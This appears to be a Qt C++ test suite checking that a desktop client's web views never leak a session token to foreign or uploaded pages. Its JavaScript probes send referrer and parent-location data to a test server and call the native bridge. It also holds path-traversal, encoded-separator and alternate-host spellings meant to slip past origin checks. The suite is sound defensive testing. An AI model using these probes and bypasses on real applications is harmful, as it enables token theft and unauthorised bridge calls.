// A page opened with the session token in its address, or any other of our pages, lets no document
// that is not ours into the view: a clicked link, a script navigation to another port or host, a
// redirect, a frame, a window opened by script, and every address of the API host that is not one
// of the service's pages, however its path is spelt (path parameters, encoded separators): that is
// where uploaded files come back. The foreign server records every request, and the foreign and
// uploaded pages report document.referrer, window.opener and parent.location to it and try the
// bridge; the token must never arrive and no call may be answered. Moves of the main frame go to
// the desktop's browser, once, with the bare target address.
#include <QtTest>

#include <QWebElement>
#include <QWebFrame>

#include "WebTestEnv.h"
#include "pages/WorkHtmlJSMaker.h"
#include "tests/support/FakeUrlOpener.h"
#include "web/AppWebview.h"
#include "web/BaseWebView.h"
#include "web/EWebAppType.h"
#include "web/GuardedWebPage.h"
#include "web/PageRequestDispatcher.h"
#include "web/WebOrigin.h"
#include "web/WorkWebView.h"

namespace {

const QByteArray kLeakToken = "Tk7secretTOKENvalue42";

// One of the service's pages; the test's pages are told apart by the "post_id" value.
const QString kServicePage = QStringLiteral("/qtask/face/modules/post/detail.html");
// Another one, whose server only redirects.
const QString kRedirectingPage = QStringLiteral("/qtask/face/modules/hr/index.html");
// Where the probe's request through the agent goes: with the session, as every agent request.
const QString kAgentProbe = QStringLiteral("/qtask/api/agent-probe.json");

// What a foreign document can learn of where it came from, sent home.
const QByteArray kLeakReporter =
    "<html><head><title>foreign</title></head><body><script>"
    "var p='';try{p=parent.location.href;}catch(e){p='denied';}"
    "var o='';try{o=window.opener?window.opener.location.href:'none';}catch(e){o='denied';}"
    "new Image().src='/report?ref='+encodeURIComponent(document.referrer)+'&parent='+encodeURIComponent(p)"
    "+'&opener='+encodeURIComponent(o)+'&url='+encodeURIComponent(location.href);"
    "</script>foreign</body></html>";

// Script of a user's uploaded page: it tries the bridge, its own and its parent's (closing the
// window and a request with the session through the agent), and reports home what it learnt.
QByteArray bridgeProbe(const QByteArray& reportTo) {
    return "var p='';try{p=parent.location.href;}catch(e){p='denied';}"
           "var b='none';try{var j=window.jsobject||parent.jsobject;if(j){"
           "b=String(j.notify('{\"apiName\":\"close_win\",\"params\":{}}'));"
           "j.notify('{\"apiName\":\"client_http_agent\",\"params\":{\"url\":\"/api/agent-probe.json\","
           "\"type\":\"GET\",\"param\":\"\",\"action\":\"probe\",\"page\":\"probe\",\"taskid\":\"\","
           "\"pid\":\"\",\"httpHeader\":{}}}');}}catch(e){b='denied';}"
           "new Image().src='" +
           reportTo +
           "/report?ref='+encodeURIComponent(document.referrer)+'&parent='+encodeURIComponent(p)"
           "+'&bridge='+b+'&url='+encodeURIComponent(location.href);";
}

// A user's file under an address of the API host: as the page is asked for, and the decoded
// path the server files it under. A server that takes the file from the path as sent answers
// "..;" and ";" spellings of a page path with the upload. `host`: the API host spelt otherwise
// (QUrl reads it as 127.0.0.1, the engine keeps it as written), or null for the API host itself.
struct Upload {
    const char* name;
    const char* address;
    const char* servedAt;
    const char* host = nullptr;
};

#define QV_UP_DOTS "..;/..;/..;/..;/face/modules/report/index.html"

const Upload kUploads[] = {
    {"download path", "/qtask/api/file/down/f1/upload.html", "/qtask/api/file/down/f1/upload.html"},
    {"path parameter", "/qtask/api/file/down;v=1/f2/p.html", "/qtask/api/file/down;v=1/f2/p.html"},
    {"empty path parameter", "/qtask/api/file/down;/f3/p.html", "/qtask/api/file/down;/f3/p.html"},
    {"encoded path parameter", "/qtask/api/file/down%3Bv=1/f4/p.html", "/qtask/api/file/down;v=1/f4/p.html"},
    {"mail attachment parameter", "/qtask/api/inbox/file;x=1/f5/p.html",
     "/qtask/api/inbox/file;x=1/f5/p.html"},
    {"picture", "/qtask/api/pic/f6/p.html", "/qtask/api/pic/f6/p.html"},
    {"head icon", "/qtask/proxy/user/my/header_ico/f7.html", "/qtask/proxy/user/my/header_ico/f7.html"},
    {"dot segments with parameters", "/qtask/api/file/down/f8/" QV_UP_DOTS,
     "/qtask/api/file/down/f8/" QV_UP_DOTS},
    {"encoded dot segments with parameters",
     "/qtask/api/file/down/f9/%2e%2e;/%2e%2e;/%2e%2e;/%2e%2e;/face/modules/report/index.html",
     "/qtask/api/file/down/f9/" QV_UP_DOTS},
    {"dot segments with named parameters",
     "/qtask/api/file/down/f10/..;x=1/..;x=1/..;x=1/..;x=1/face/modules/report/index.html",
     "/qtask/api/file/down/f10/..;x=1/..;x=1/..;x=1/..;x=1/face/modules/report/index.html"},
    {"parameter on a page path", "/qtask/face/modules/report/index.html;f11",
     "/qtask/face/modules/report/index.html;f11"},
    {"escape inside a page path", "/qtask/face/modules/report/index.html%3Bf12",
     "/qtask/face/modules/report/index.html;f12"},
    {"decimal host", "/qtask/api/file/down/f13/" QV_UP_DOTS, "/qtask/api/file/down/f13/" QV_UP_DOTS,
     "2130706433"},
    {"hexadecimal host", "/qtask/api/file/down/f14/" QV_UP_DOTS, "/qtask/api/file/down/f14/" QV_UP_DOTS,
     "0x7f.1"},
    {"short host", "/qtask/api/file/down/f15/" QV_UP_DOTS, "/qtask/api/file/down/f15/" QV_UP_DOTS, "127.1"},
};

#undef QV_UP_DOTS

enum class LeakViewKind { Base, Work };

struct LeakFound {
    QString where;
    QString what;
};

} // namespace

Q_DECLARE_METATYPE(LeakViewKind)

class TestTokenPageLeak : public QObject {
    Q_OBJECT
    // The page views hand their requests to a real bridge, as in the workplace.
    WorkHtmlJSMaker m_dispatchers;
    QTemporaryDir m_tmp;
    HttpTestServer m_api;
    HttpTestServer m_foreign;
    QList<QUrl> m_opened;
    FakeUrlOpener m_urls;
    QMap<QString, QByteArray> m_pages;

    // A page of the service under `name`, with `body` as its content.
    void scriptTokenPage(const QString& name, const QByteArray& body) {
        m_pages.insert(name, "<html><head><title>token page</title></head><body>" + body + "</body></html>");
    }

    QString tokenUrl(const QString& name) const {
        return m_api.baseUrl() + kServicePage + QStringLiteral("?app_key=k&token=") +
               QString::fromLatin1(kLeakToken) + QStringLiteral("&comp_id=7&post_id=") + name;
    }
    // The same page without the token: what a page may link to or frame.
    QString plainUrl(const QString& name) const {
        return m_api.baseUrl() + kServicePage + QStringLiteral("?post_id=") + name;
    }

    // A local task page in the program folder.
    QString localPage(const QString& name, const QByteArray& body) const {
        const QString path = m_tmp.path() + QStringLiteral("/prog/tasktemplate/") + name;
        QFile f(path);
        if (!f.open(QIODevice::WriteOnly))
            return QString();
        f.write("<html><head><title>task page</title></head><body>" + body + "</body></html>");
        return QUrl::fromLocalFile(path).toString();
    }

    // Where the upload is asked for: the API host, or the same host spelt otherwise.
    QString uploadAddress(const Upload& u) const {
        const QString base = u.host
                                 ? QStringLiteral("http://%1:%2").arg(QLatin1String(u.host)).arg(m_api.port())
                                 : m_api.baseUrl();
        return base + QString::fromLatin1(u.address);
    }

    // The same foreign server by another host name: another origin again.
    QString foreignByName() const { return QStringLiteral("http://localhost:%1").arg(m_foreign.port()); }

    static QByteArray goLater(const QByteArray& target) {
        return "<script>setTimeout(function(){location.href='" + target + "';},50);</script>";
    }

    // Every place a request to the foreign server, or to a user's file on the API host, could
    // carry the token.
    QList<LeakFound> leaks() const {
        QList<HttpTestRequest> seen = m_foreign.requests();
        for (const HttpTestRequest& r : m_api.requests())
            if (r.path != kServicePage && r.path != kRedirectingPage && r.path != kAgentProbe)
                seen.append(r);
        QList<LeakFound> out;
        for (const HttpTestRequest& r : qAsConst(seen)) {
            if (r.rawTarget.contains(kLeakToken))
                out.append({QString::fromUtf8(r.rawTarget), QStringLiteral("address")});
            for (auto it = r.headers.cbegin(); it != r.headers.cend(); ++it)
                if (it.value().contains(kLeakToken))
                    out.append({QString::fromUtf8(r.rawTarget), QString::fromLatin1(it.key())});
            if (QUrl::fromPercentEncoding(r.rawTarget).contains(QString::fromLatin1(kLeakToken)))
                out.append({QString::fromUtf8(r.rawTarget), QStringLiteral("decoded address")});
        }
        return out;
    }

    static QString describe(const QList<LeakFound>& leaks) {
        QStringList parts;
        for (const LeakFound& l : leaks)
            parts << l.what + QStringLiteral(" of ") + l.where;
        return parts.join(QStringLiteral("; "));
    }

    // The view of a kind, loading `url`; `closed` counts the windows its pages closed.
    std::unique_ptr<QWebView> makeView(LeakViewKind kind, const QString& url, QSignalSpy** closed) {
        std::unique_ptr<QWebView> view;
        if (kind == LeakViewKind::Base) {
            auto* v = new BaseWebView(WebViewDeps{});
            view.reset(v);
            *closed = new QSignalSpy(v, &BaseWebView::sigCloseWin);
            v->loadUrl(url);
        } else {
            auto* v = new WorkWebView(WebViewDeps{&m_dispatchers});
            view.reset(v);
            *closed = new QSignalSpy(v->htmlJs(), &PageRequestDispatcher::sigCloseWin);
            v->loadUrl(url);
        }
        return view;
    }

    void scriptForeign() {
        for (const char* path : {"/land.html", "/frame.html", "/popup.html", "/after-redirect.html"})
            m_foreign.script(QString::fromLatin1(path), webHtml(kLeakReporter));
        m_foreign.script(QStringLiteral("/report"), webHtml("ok"));
    }

private slots:
    void initTestCase() {
        QVERIFY(m_api.start());
        QVERIFY(m_foreign.start());
        webPointClientAt(m_tmp.path(), m_api.hostAndPort());
        setApiToken(QString::fromLatin1(kLeakToken));
        QVERIFY(QDir(m_tmp.path()).mkpath(QStringLiteral("prog/tasktemplate")));
        WebOrigin::setProgramDirForTest(m_tmp.path() + QStringLiteral("/prog"));
        m_urls.onOpen = [this](const QUrl& url) { m_opened.append(url); };
        scriptForeign();
        m_api.respond(kServicePage, [this](const HttpTestRequest& r) {
            return webHtml(m_pages.value(r.queryValue(QStringLiteral("post_id")), "<html>none</html>"));
        });
        const QByteArray foreign = m_foreign.baseUrl().toUtf8();
        m_api.script(kRedirectingPage, HttpTestReply::redirect(foreign + "/after-redirect.html"));
        for (const Upload& u : kUploads)
            m_api.script(QString::fromLatin1(u.servedAt),
                         webHtml("<html><head><title>upload</title></head><body><script>" +
                                 bridgeProbe(foreign) + "</script>upload</body></html>"));
        m_api.script(kAgentProbe, HttpTestReply::json("{\"result\":0}"));

        scriptTokenPage(QStringLiteral("link"), "<a id=\"go\" href=\"" + foreign +
                                                    "/land.html\" style=\"display:block;width:300px;"
                                                    "height:100px;background:#ccc\">go</a>");
        scriptTokenPage(QStringLiteral("port"), goLater(foreign + "/land.html"));
        scriptTokenPage(QStringLiteral("host"), goLater(foreignByName().toUtf8() + "/land.html"));
        scriptTokenPage(QStringLiteral("redirect"), goLater(kRedirectingPage.toUtf8()));
        scriptTokenPage(QStringLiteral("iframe"), "<iframe src=\"" + foreign + "/frame.html\"></iframe>");
        scriptTokenPage(QStringLiteral("popup"), "<script>setTimeout(function(){window.open('" + foreign +
                                                     "/popup.html');},50);</script>");
        scriptTokenPage(QStringLiteral("noreferrer"), "<a id=\"go\" rel=\"noreferrer\" href=\"" + foreign +
                                                          "/land.html\" style=\"display:block;width:300px;"
                                                          "height:100px;background:#ccc\">go</a>");
        scriptTokenPage(QStringLiteral("policy"),
                        "<meta name=\"referrer\" content=\"no-referrer\">" + goLater(foreign + "/land.html"));
        // The address bar loses the token and names no page of ours, the document stays the same.
        scriptTokenPage(QStringLiteral("replace"),
                        "<script>history.replaceState(null,'','/qtask/api/x.html');"
                        "</script>" +
                            goLater(foreign + "/land.html"));
        // Our own page without the token, as page and as frame, moving on.
        scriptTokenPage(QStringLiteral("jump"), goLater(plainUrl(QStringLiteral("jumper")).toUtf8()));
        scriptTokenPage(QStringLiteral("jumper"), goLater(foreign + "/land.html"));
        scriptTokenPage(QStringLiteral("jumpframe"),
                        "<iframe src=\"" + plainUrl(QStringLiteral("topmover")).toUtf8() + "\"></iframe>");
        scriptTokenPage(QStringLiteral("topmover"), "<script>setTimeout(function(){top.location.href='" +
                                                        foreign + "/land.html';},50);</script>");
        // A page that refreshes to content of the API host with the session's query.
        scriptTokenPage(
            QStringLiteral("refresh"),
            "<meta http-equiv=\"refresh\" content=\"0;url=/qtask/api/file/down/f1/upload.html?app_key=" +
                QUrl::toPercentEncoding(apiAppKey()) + "&token=" + kLeakToken + "&keep=1\">");
        for (const Upload& u : kUploads) {
            const QByteArray address = uploadAddress(u).toUtf8();
            scriptTokenPage(QStringLiteral("upload-") + u.name, goLater(address));
            scriptTokenPage(QStringLiteral("uploadframe-") + u.name,
                            "<iframe src=\"" + address + "\"></iframe>");
        }
    }

    void cleanupTestCase() { WebOrigin::setProgramDirForTest(QString()); }

    void init() {
        m_foreign.clear();
        scriptForeign();
        m_opened.clear();
    }

    void noForeignDocumentLearnsTheToken_data() {
        QTest::addColumn<LeakViewKind>("kind");
        QTest::addColumn<QString>("start");
        QTest::addColumn<bool>("click");
        // The address the desktop's browser gets; empty: nothing is opened outside.
        QTest::addColumn<QString>("openedOutside");
        // The title the view shows at the end: the page that was opened stays.
        QTest::addColumn<QString>("title");
        const QString foreign = m_foreign.baseUrl();
        const QString token = QStringLiteral("token page");
        for (LeakViewKind kind : {LeakViewKind::Base, LeakViewKind::Work}) {
            const QByteArray v = kind == LeakViewKind::Base ? "base view: " : "work view: ";
            auto row = [&v](const char* what) -> QTestData& {
                return QTest::newRow(QByteArray(v + what).constData());
            };
            row("clicked link") << kind << tokenUrl("link") << true << foreign + "/land.html" << token;
            row("script to another port")
                << kind << tokenUrl("port") << false << foreign + "/land.html" << token;
            row("script to another host")
                << kind << tokenUrl("host") << false << foreignByName() + "/land.html" << token;
            row("redirect") << kind << tokenUrl("redirect") << false << foreign + "/after-redirect.html"
                            << token;
            row("frame") << kind << tokenUrl("iframe") << false << QString() << token;
            row("window.open") << kind << tokenUrl("popup") << false << QString() << token;
            row("link without referrer")
                << kind << tokenUrl("noreferrer") << true << foreign + "/land.html" << token;
            row("no-referrer policy")
                << kind << tokenUrl("policy") << false << foreign + "/land.html" << token;
            row("address replaced") << kind << tokenUrl("replace") << false << foreign + "/land.html"
                                    << token;
            // The desktop's browser gets the address without the session's secrets.
            row("refresh to content with the token")
                << kind << tokenUrl("refresh") << false
                << m_api.baseUrl() + "/qtask/api/file/down/f1/upload.html?keep=1" << token;
            row("own page without token moving on")
                << kind << tokenUrl("jump") << false << foreign + "/land.html" << token;
            row("own frame without token moving the page")
                << kind << tokenUrl("jumpframe") << false << foreign + "/land.html" << token;
            for (const Upload& u : kUploads) {
                const QString address = uploadAddress(u);
                row(QByteArray("uploaded page, ").append(u.name).constData())
                    << kind << tokenUrl(QStringLiteral("upload-") + u.name) << false << address << token;
                row(QByteArray("uploaded page in a frame, ").append(u.name).constData())
                    << kind << tokenUrl(QStringLiteral("uploadframe-") + u.name) << false << QString()
                    << token;
                row(QByteArray("local task page to an uploaded page, ").append(u.name).constData())
                    << kind
                    << localPage(QStringLiteral("go-%1.html").arg(&u - kUploads), goLater(address.toUtf8()))
                    << false << address << QStringLiteral("task page");
            }
            row("local task page to another host")
                << kind
                << localPage(QStringLiteral("go-foreign.html"), goLater(foreign.toUtf8() + "/land.html"))
                << false << foreign + "/land.html" << QStringLiteral("task page");
        }
    }

    void noForeignDocumentLearnsTheToken() {
        QFETCH(LeakViewKind, kind);
        QFETCH(QString, start);
        QFETCH(bool, click);
        QFETCH(QString, openedOutside);
        QFETCH(QString, title);
        QVERIFY(!start.isEmpty());
        const int agentCalls = m_api.requestsTo(kAgentProbe).size();
        QSignalSpy* spy = nullptr;
        std::unique_ptr<QWebView> view = makeView(kind, start, &spy);
        std::unique_ptr<QSignalSpy> closed(spy);
        view->resize(600, 400);
        view->show();
        QVERIFY(QTest::qWaitForWindowExposed(view.get()));
        QTRY_COMPARE_WITH_TIMEOUT(view->title(), title, 8000);
        if (click) {
            const QWebElement link = view->page()->mainFrame()->findFirstElement(QStringLiteral("#go"));
            QVERIFY(!link.isNull());
            QTest::mouseClick(view.get(), Qt::LeftButton, Qt::NoModifier, link.geometry().center());
        }
        // Done once the view refused the document (or the browser got it), or once a document that
        // got in reported home; a window opened by script is neither, and is given the time.
        auto* guard = qobject_cast<GuardedWebPage*>(view->page());
        QVERIFY(guard);
        const auto settled = [&] {
            return guard->refusedNavigations() > 0 || !m_opened.isEmpty() || closed->count() > 0 ||
                   m_foreign.requestsTo(QStringLiteral("/report")).size() > 0 ||
                   m_api.requestsTo(kAgentProbe).size() > agentCalls;
        };
        if (openedOutside.isEmpty())
            (void)QTest::qWaitFor(settled, 800);
        else
            QTRY_VERIFY_WITH_TIMEOUT(!m_opened.isEmpty(), 5000);
        // Let a document that did get in report home.
        QTest::qWait(guard->refusedNavigations() > 0 ? 100 : 300);
        const QList<LeakFound> found = leaks();
        QVERIFY2(found.isEmpty(), qPrintable(describe(found)));
        // Nothing that is not ours ran in the view, and no bridge call was answered.
        QCOMPARE(m_foreign.requestsTo(QStringLiteral("/report")).size(), 0);
        QCOMPARE(closed->count(), 0);
        QCOMPARE(m_api.requestsTo(kAgentProbe).size(), agentCalls);
        QCOMPARE(view->title(), title);
        // The desktop's browser is asked once, with the bare address.
        if (openedOutside.isEmpty())
            QVERIFY(m_opened.isEmpty());
        else
            QCOMPARE(m_opened, QList<QUrl>{QUrl(openedOutside)});
    }

    // The probe of the uploaded pages is answered in one of our pages: the tests above would see it.
    void theProbeIsAnsweredInOurPage_data() {
        QTest::addColumn<LeakViewKind>("kind");
        QTest::newRow("base view") << LeakViewKind::Base;
        QTest::newRow("work view") << LeakViewKind::Work;
    }

    void theProbeIsAnsweredInOurPage() {
        QFETCH(LeakViewKind, kind);
        scriptTokenPage(QStringLiteral("probe"),
                        "<script>" + bridgeProbe(m_foreign.baseUrl().toUtf8()) + "</script>");
        const int agentCalls = m_api.requestsTo(kAgentProbe).size();
        QSignalSpy* spy = nullptr;
        std::unique_ptr<QWebView> view = makeView(kind, tokenUrl(QStringLiteral("probe")), &spy);
        std::unique_ptr<QSignalSpy> closed(spy);
        QTRY_COMPARE_WITH_TIMEOUT(closed->count(), 1, 8000);
        QTRY_COMPARE_WITH_TIMEOUT(m_api.requestsTo(kAgentProbe).size(), agentCalls + 1, 5000);
        QTRY_COMPARE_WITH_TIMEOUT(m_foreign.requestsTo(QStringLiteral("/report")).size(), 1, 5000);
        QCOMPARE(m_foreign.requestsTo(QStringLiteral("/report")).first().queryValue(QStringLiteral("bridge")),
                 QString("true"));
    }

    // A page whose server sends it elsewhere as it is opened: the browser gets the target once,
    // and the refusal is not a failed load to try again.
    void aRedirectAtLoadAsksTheBrowserOnce_data() { theProbeIsAnsweredInOurPage_data(); }

    void aRedirectAtLoadAsksTheBrowserOnce() {
        QFETCH(LeakViewKind, kind);
        const int before = m_api.requestsTo(kRedirectingPage).size();
        QSignalSpy* spy = nullptr;
        std::unique_ptr<QWebView> view = makeView(
            kind,
            m_api.baseUrl() + kRedirectingPage + QStringLiteral("?token=") + QString::fromLatin1(kLeakToken),
            &spy);
        std::unique_ptr<QSignalSpy> closed(spy);
        QTRY_VERIFY_WITH_TIMEOUT(!m_opened.isEmpty(), 5000);
        QTest::qWait(1500);
        QCOMPARE(m_opened, QList<QUrl>{QUrl(m_foreign.baseUrl() + QStringLiteral("/after-redirect.html"))});
        QCOMPARE(m_api.requestsTo(kRedirectingPage).size(), before + 1);
        QCOMPARE(m_foreign.requestCount(), 0);
        const QList<LeakFound> found = leaks();
        QVERIFY2(found.isEmpty(), qPrintable(describe(found)));
    }

    void theTokenPageKeepsItsOwnRequests() {
        BaseWebView view{WebViewDeps{}};
        const int before = m_api.requestsTo(kServicePage).size();
        view.loadUrl(tokenUrl(QStringLiteral("link")));
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QString("token page"), 8000);
        const QList<HttpTestRequest> got = m_api.requestsTo(kServicePage);
        QCOMPARE(got.size(), before + 1);
        QCOMPARE(got.last().queryValue(QStringLiteral("token")), QString::fromLatin1(kLeakToken));
    }

    void loadsAskedByTheProgramStillGoAnywhere() {
        // Not a navigation from a token page: another site's page shows as before, without the bridge.
        BaseWebView view{WebViewDeps{}};
        view.loadUrl(tokenUrl(QStringLiteral("link")));
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QString("token page"), 8000);
        view.loadUrl(m_foreign.baseUrl() + QStringLiteral("/land.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view.title(), QString("foreign"), 8000);
        QTRY_COMPARE_WITH_TIMEOUT(m_foreign.requestsTo(QStringLiteral("/report")).size(), 1, 5000);
        QCOMPARE(m_foreign.requestsTo(QStringLiteral("/report")).first().queryValue(QStringLiteral("ref")),
                 QString());
        QVERIFY(m_opened.isEmpty());
    }

    // The names of the client's calls are announced into our pages only, not into whatever a
    // page asked a window to show.
    void theNamesAreAnnouncedOnlyToOurPages_data() {
        QTest::addColumn<QString>("path");
        QTest::addColumn<bool>("announced");
        QTest::newRow("service page") << "/qtask/face/modules/report/index.html" << true;
        QTest::newRow("uploaded page") << "/qtask/api/file/down;v=1/f9/p.html" << false;
        QTest::newRow("other path of the api host") << "/qtask/api/pic/f9.html" << false;
    }

    void theNamesAreAnnouncedOnlyToOurPages() {
        QFETCH(QString, path);
        QFETCH(bool, announced);
        m_api.script(path, webHtml(webRecorderPage()));
        AppWebview view(WebAppReport, WebViewDeps{});
        view.loadUrl(m_api.baseUrl() + path);
        QTRY_VERIFY_WITH_TIMEOUT(view.isLoaded(), 8000);
        QCOMPARE(view.title(), QString("rec"));
        QCOMPARE(webCalls(view).startsWith(QStringLiteral("getClientData:")), announced);
        QCOMPARE(webCalls(view).isEmpty(), !announced);
    }

    // The pages the client opens itself, however a server may spell their paths, and the
    // addresses beside them that are content.
    void onlyTheServicesPagesAreTrusted_data() {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("trusted");
        const QString api = m_api.baseUrl();
        for (const char* page :
             {"face/modules/post/index.html", "face/modules/post/detail.html",
              "html/quorvaneQT/document_center/list.html", "html/quorvaneQT/document_center/logs.html",
              "reg/index.html", "html/quorvaneQT/password.html", "admin/index.html",
              "face/modules/report/index.html", "face/modules/report/reportDetail.html",
              "html/quorvaneQT/kpi/list.html", "html/quorvaneQT/kpi/kpi_ui.html",
              "html/quorvaneQT/kpi/kpi_modal_ui.html", "face/modules/hr/index.html",
              "html/quorvaneQT/project/list.html", "html/quorvaneQT/project/detail.html",
              "face/modules/finance/index.html", "face/modules/crm/index.html",
              "face/modules/analyze/index.html"})
            QTest::newRow(page) << api + "/qtask/" + page + "?app_key=k&token=t" << true;
        QTest::newRow("page with a fragment") << api + "/qtask/face/modules/crm/index.html#custom" << true;
        // An escaped letter leaves as the letter itself: the request asks for the page.
        QTest::newRow("page with an encoded letter") << api + "/qtask/admin/ind%65x.html" << true;
        QTest::newRow("qrc") << "qrc:/x.html" << true;
        QTest::newRow("program file") << localPage(QStringLiteral("list.html"), "list") << true;

        // Only the page path exactly as the request sends it is a page; how a server would read
        // any other spelling is not guessed.
        QTest::newRow("page with a path parameter") << api + "/qtask/admin/index.html;jsessionid=1" << false;
        QTest::newRow("page with an empty path parameter") << api + "/qtask/admin/index.html;" << false;
        QTest::newRow("page with an escaped parameter") << api + "/qtask/admin/index.html%3Bx" << false;
        QTest::newRow("page after dot segments") << api + "/qtask/api/file/../../admin/index.html" << false;
        QTest::newRow("page after a dot segment") << api + "/qtask/./admin/index.html" << false;
        QTest::newRow("dot segments with parameters")
            << api + "/qtask/api/file/down/f1/..;/..;/..;/..;/face/modules/report/index.html" << false;
        QTest::newRow("encoded dot segments with parameters")
            << api + "/qtask/api/file/down/f1/%2e%2e;/%2e%2e;/%2e%2e;/%2e%2e;/face/modules/report/index.html"
            << false;
        QTest::newRow("dot segments with named parameters")
            << api + "/qtask/api/file/down/f1/..;x=1/..;x=1/..;x=1/..;x=1/face/modules/report/index.html"
            << false;
        QTest::newRow("download path") << api + "/qtask/api/file/down/f1/upload.html" << false;
        QTest::newRow("download path, parameter") << api + "/qtask/api/file/down;v=1/f1/p.html" << false;
        QTest::newRow("download path, empty parameter") << api + "/qtask/api/file/down;/f1/p.html" << false;
        QTest::newRow("download path, encoded parameter")
            << api + "/qtask/api/file/down%3Bv=1/f1/p.html" << false;
        QTest::newRow("download path, encoded separator")
            << api + "/qtask/api/file%2Fdown/f1/p.html" << false;
        QTest::newRow("mail attachment, parameter") << api + "/qtask/api/inbox/file;x=1/f1/p.html" << false;
        QTest::newRow("other api path") << api + "/qtask/api/pic/f1.html" << false;
        QTest::newRow("proxy path") << api + "/qtask/proxy/user/my/header_ico/f1.html" << false;
        QTest::newRow("page folder") << api + "/qtask/admin/" << false;
        QTest::newRow("other page of the folder") << api + "/qtask/admin/upload.html" << false;
        QTest::newRow("below a page") << api + "/qtask/admin/index.html/x.html" << false;
        QTest::newRow("dot segments out of a page")
            << api + "/qtask/admin/index.html/../../api/file/down/f1/p.html" << false;
        QTest::newRow("parameter hiding dot segments")
            << api + "/qtask/admin/index.html;/../../api/file/down/f1/p.html" << false;
        QTest::newRow("encoded dot segments to a page")
            << api + "/qtask/api/file/down/f1%2F..%2F..%2F..%2F..%2Fadmin/index.html" << false;
        QTest::newRow("other case") << api + "/QTASK/admin/index.html" << false;
        QTest::newRow("doubled separator") << api + "/qtask//admin/index.html" << false;
        QTest::newRow("page of another port") << m_foreign.baseUrl() + "/qtask/admin/index.html" << false;
        QTest::newRow("page with user info")
            << "http://evil@" + m_api.hostAndPort() + "/qtask/admin/index.html" << false;
        QTest::newRow("data") << "data:text/html,x" << false;
    }

    void onlyTheServicesPagesAreTrusted() {
        QFETCH(QString, address);
        QFETCH(bool, trusted);
        QCOMPARE(WebOrigin::isTrusted(QUrl(address)), trusted);
    }

    void whatStaysOut_data() {
        QTest::addColumn<QUrl>("target");
        QTest::addColumn<QUrl>("referrer");
        QTest::addColumn<QUrl>("viewDocument");
        QTest::addColumn<bool>("mainFrame");
        QTest::addColumn<bool>("out");
        const QUrl token(tokenUrl(QStringLiteral("a")));
        const QUrl plain(plainUrl(QStringLiteral("a")));
        const QUrl content(m_api.baseUrl() + QStringLiteral("/qtask/html/a.html"));
        const QUrl foreign(m_foreign.baseUrl() + QStringLiteral("/x.html"));
        const QUrl own(m_api.baseUrl() + QStringLiteral("/qtask/admin/index.html"));
        const QUrl upload(m_api.baseUrl() + QStringLiteral("/qtask/api/file/down;v=1/f1/p.html"));
        QTest::newRow("foreign from a token page") << foreign << token << token << true << true;
        QTest::newRow("foreign frame, no referrer") << foreign << QUrl() << token << false << true;
        QTest::newRow("own page from a token page") << own << token << token << true << false;
        QTest::newRow("empty frame") << QUrl("about:blank") << token << token << false << false;
        QTest::newRow("foreign from our page without token, no referrer")
            << foreign << QUrl() << plain << true << true;
        QTest::newRow("upload from our page") << upload << QUrl() << plain << true << true;
        QTest::newRow("upload frame in our page") << upload << QUrl() << plain << false << true;
        QTest::newRow("foreign frame in our page without token")
            << foreign << QUrl() << plain << false << false;
        QTest::newRow("foreign from content") << foreign << QUrl() << content << true << false;
        QTest::newRow("foreign from nothing yet") << foreign << QUrl() << QUrl() << true << false;
        QTest::newRow("token only as session value")
            << foreign << QUrl(m_api.baseUrl() + "/qtask/html/a.html?t=" + QString::fromLatin1(kLeakToken))
            << content << true << true;
    }

    void whatStaysOut() {
        QFETCH(QUrl, target);
        QFETCH(QUrl, referrer);
        QFETCH(QUrl, viewDocument);
        QFETCH(bool, mainFrame);
        QFETCH(bool, out);
        QCOMPARE(GuardedWebPage::mustStayOut(target, referrer, viewDocument, mainFrame), out);
    }
};

QTEST_MAIN(TestTokenPageLeak)
#include "tst_TokenPageLeak.moc"
